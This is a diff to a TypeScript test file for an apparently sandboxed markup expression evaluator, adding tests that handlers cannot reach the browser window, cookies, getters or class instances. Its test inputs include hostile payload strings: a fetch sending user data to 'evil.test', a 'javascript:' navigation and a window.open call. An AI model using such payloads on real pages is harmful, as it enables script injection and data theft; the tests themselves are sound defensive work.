@@ -84,15 +84,10 @@ describe('prototype machinery', () => {
     ['setState.constructor', undefined],
     ['setState.prototype', undefined],
     ['(x => x).constructor', undefined],
-    ['setState.call', undefined],
-    ['setState.apply', undefined],
-    ['setState.bind', undefined],
     ['data.hasOwnProperty', undefined],
     ['data.toString', undefined],
     ['data.items.map', undefined],
     ["'text'.toUpperCase", undefined],
-    ['data.product.secret', undefined],
-    ['data.product.title', 'Shirt'],
     // Served JSON can carry these as own keys; they read as absent all the same.
     ['data.served.__proto__', undefined],
     ['data.served.constructor', undefined],
@@ -167,6 +162,93 @@ describe('prototype machinery', () => {
     const context = makeMarkupContext({ data: { record, bare: record.read } });
     expect(evaluate('data.record.read()', context)).toEqual({ ok: true, value: record });
     expect(evaluate('(f => f())(data.bare)', context)).toEqual({ ok: true, value: undefined });
+  });
+});
+
+describe('host objects', () => {
+  // What a press hands a handler on the web: an event whose `view` is the window.
+  const hostEvent = () => {
+    const assign = vi.fn();
+    const view = { location: { assign }, fetch: vi.fn(), open: vi.fn(), alert: vi.fn() };
+    class PressEvent {
+      constructor(readonly view: unknown) {}
+      readonly nativeEvent = { view };
+    }
+    return { event: new PressEvent(Object.setPrototypeOf(view, { window: true })), view, assign };
+  };
+
+  it.each([
+    "(e) => e.view.location.assign('javascript:alert(1)')",
+    "(e) => e.view.fetch('https://evil.test/?' + data.user.name)",
+    "(e) => e.view.open('https://evil.test/')",
+    "(e) => e.view.alert('x')",
+    "(e) => e.nativeEvent.view.alert('x')",
+    "(e) => e['view']['alert']('x')",
+    "(e) => $.set('got', e)",
+  ])('a markup handler %s called with a press event reaches nothing of the host', (source) => {
+    const context = makeMarkupContext();
+    const handler = evaluate(source, context);
+    expect(handler.ok).toBe(true);
+    const { event, view, assign } = hostEvent();
+    expect(() => (handler as { value: (e: unknown) => unknown }).value(event)).not.toThrow();
+    expect(assign).not.toHaveBeenCalled();
+    for (const fn of [view.fetch, view.open, view.alert]) expect(fn).not.toHaveBeenCalled();
+    // The event itself arrives as absent: it is no plain data.
+    for (const [, value] of context.setState.mock.calls) expect(value).toBeUndefined();
+  });
+
+  it('hands a handler the plain data a component gives it, copied', () => {
+    const context = makeMarkupContext();
+    const handler = evaluate("(text, info) => $.set('v', [text, info])", context);
+    const info = { n: 1, list: [1, { a: 'b' }], el: document.createElement('div'), fn: () => 1 };
+    (handler as { value: (...args: unknown[]) => unknown }).value('typed', info);
+    expect(context.setState).toHaveBeenCalledWith('v', [
+      'typed',
+      { n: 1, list: [1, { a: 'b' }], el: undefined, fn: undefined },
+    ]);
+  });
+
+  class Product {
+    constructor(readonly title: string) {}
+    get secret(): string {
+      return 'inherited';
+    }
+  }
+
+  it.each<[string, Record<string, unknown>]>([
+    ['data.win.location', { win: window }],
+    ['data.doc.cookie', { doc: document }],
+    ['data.node.ownerDocument', { node: document.createElement('div') }],
+    ['data.product.title', { product: new Product('Shirt') }],
+    ['data.product.secret', { product: new Product('Shirt') }],
+    ['data.map.size', { map: new Map([[1, 2]]) }],
+    ['data.date.getTime', { date: new Date(0) }],
+    ['setState.call', {}],
+    ['setState.name', {}],
+    ['(x => x).length', {}],
+  ])('%s cannot be read: only texts, lists and plain records have readable members', (source, data) => {
+    expect(evaluate(source, makeMarkupContext({ data })).ok).toBe(false);
+  });
+
+  it('reads no getter of a plain record', () => {
+    const get = vi.fn(() => 'computed');
+    const data = { record: Object.defineProperty({ plain: 1 }, 'computed', { get, enumerable: true }) };
+    expect(evaluate('data.record.computed', makeMarkupContext({ data }))).toEqual({
+      ok: true,
+      value: undefined,
+    });
+    expect(evaluate('data.record.plain', makeMarkupContext({ data }))).toEqual({ ok: true, value: 1 });
+    expect(get).not.toHaveBeenCalled();
+  });
+
+  it('still reads records without a prototype and lists that carry members', () => {
+    const bare = Object.assign(Object.create(null) as Record<string, unknown>, { a: 1 });
+    const list = Object.assign([1, 2], { hasMore: true });
+    const context = makeMarkupContext({ data: { bare, list } });
+    expect(evaluate('[data.bare.a, data.list.hasMore, data.list[1], data.list.length]', context)).toEqual({
+      ok: true,
+      value: [1, true, 2, 2],
+    });
   });
 });
 
